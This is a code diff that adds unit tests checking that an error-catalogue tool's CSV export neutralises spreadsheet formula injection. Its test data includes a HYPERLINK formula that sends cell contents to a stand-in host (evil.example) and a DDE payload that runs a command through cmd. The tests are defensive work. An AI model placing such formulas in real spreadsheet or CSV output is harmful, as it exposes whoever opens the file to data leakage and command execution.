@@ -83,6 +83,9 @@ private slots:
     void searchFoldingOfEveryCodePoint();
     void csv_data();
     void csv();
+    void csvTextIsNoFormula_data();
+    void csvTextIsNoFormula();
+    void csvOfHostileTexts();
     void pattern_data();
     void pattern();
     void commands_data();
@@ -583,6 +586,66 @@ void TestReference::csv()
     QFETCH(QStringList, fields);
     QFETCH(QString, record);
     QCOMPARE(OxErrTool::csvRecord(fields), record);
+}
+
+void TestReference::csvTextIsNoFormula_data()
+{
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("record");
+    QTest::newRow("hyperlink") << QStringLiteral(
+                                      "=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")")
+                               << QStringLiteral("\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,"
+                                                 "\"\"click\"\")\"\r\n");
+    QTest::newRow("DDE") << QStringLiteral("=cmd|' /C calc'!A0")
+                         << QStringLiteral("'=cmd|' /C calc'!A0\r\n");
+    QTest::newRow("plus") << QStringLiteral("+1") << QStringLiteral("'+1\r\n");
+    QTest::newRow("minus") << QStringLiteral("-1 V") << QStringLiteral("'-1 V\r\n");
+    QTest::newRow("at") << QStringLiteral("@SUM(A1)") << QStringLiteral("'@SUM(A1)\r\n");
+    QTest::newRow("tab") << QStringLiteral("\t=1") << QStringLiteral("'\t=1\r\n");
+    QTest::newRow("carriage return") << QStringLiteral("\r=1") << QStringLiteral("\"'\r=1\"\r\n");
+    QTest::newRow("equals later") << QStringLiteral("a=b") << QStringLiteral("a=b\r\n");
+    QTest::newRow("plain") << QStringLiteral("Drive not ready")
+                           << QStringLiteral("Drive not ready\r\n");
+    QTest::newRow("empty") << QString() << QStringLiteral("\r\n");
+}
+
+void TestReference::csvTextIsNoFormula()
+{
+    QFETCH(QString, text);
+    QFETCH(QString, record);
+    QCOMPARE(OxErrTool::csvRecord({OxErrTool::csvText(text)}), record);
+}
+
+// What the tool writes: every text field of a catalogue is guarded, and the
+// two code columns stay numbers, the negative one too.
+void TestReference::csvOfHostileTexts()
+{
+    QTemporaryDir work;
+    QVERIFY(work.isValid());
+    const QString header = work.filePath(QStringLiteral("evil_errors.h"));
+    QFile file(header);
+    QVERIFY(file.open(QIODevice::WriteOnly));
+    file.write("//**ModuleCode:0x600000\n"
+               "//**ModuleName:=1+1\n"
+               "//**TextFile:evil_errors\n"
+               "//**TextContext:evil\n"
+               "//**ErrBeginSubModules\n"
+               "//**Name:@SUM(A1)\n"
+               "#define EVIL_SUB 0x400\n"
+               "//**ErrEndSubModules\n"
+               "//**ErrBeginErrorCodes:EVIL_SUB\n"
+               "//**Text:=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")\n"
+               "#define EVIL_ERR_LINK 0x80000001\n"
+               "//**ErrEndErrorCodes\n");
+    file.close();
+    const Run run = runTool(
+        {QStringLiteral("dump"), QStringLiteral("--format"), QStringLiteral("csv"), header});
+    QCOMPARE(run.errBytes, QByteArray());
+    QCOMPARE(run.status, 0);
+    QVERIFY2(run.outBytes.contains(
+                 "\r\n0x80600401,-2141191167,'=1+1,'@SUM(A1),EVIL_ERR_LINK,"
+                 "\"'=HYPERLINK(\"\"http://evil.example/?\"\"&A1,\"\"click\"\")\"\r\n"),
+             run.outBytes.constData());
 }
 
 void TestReference::pattern_data()
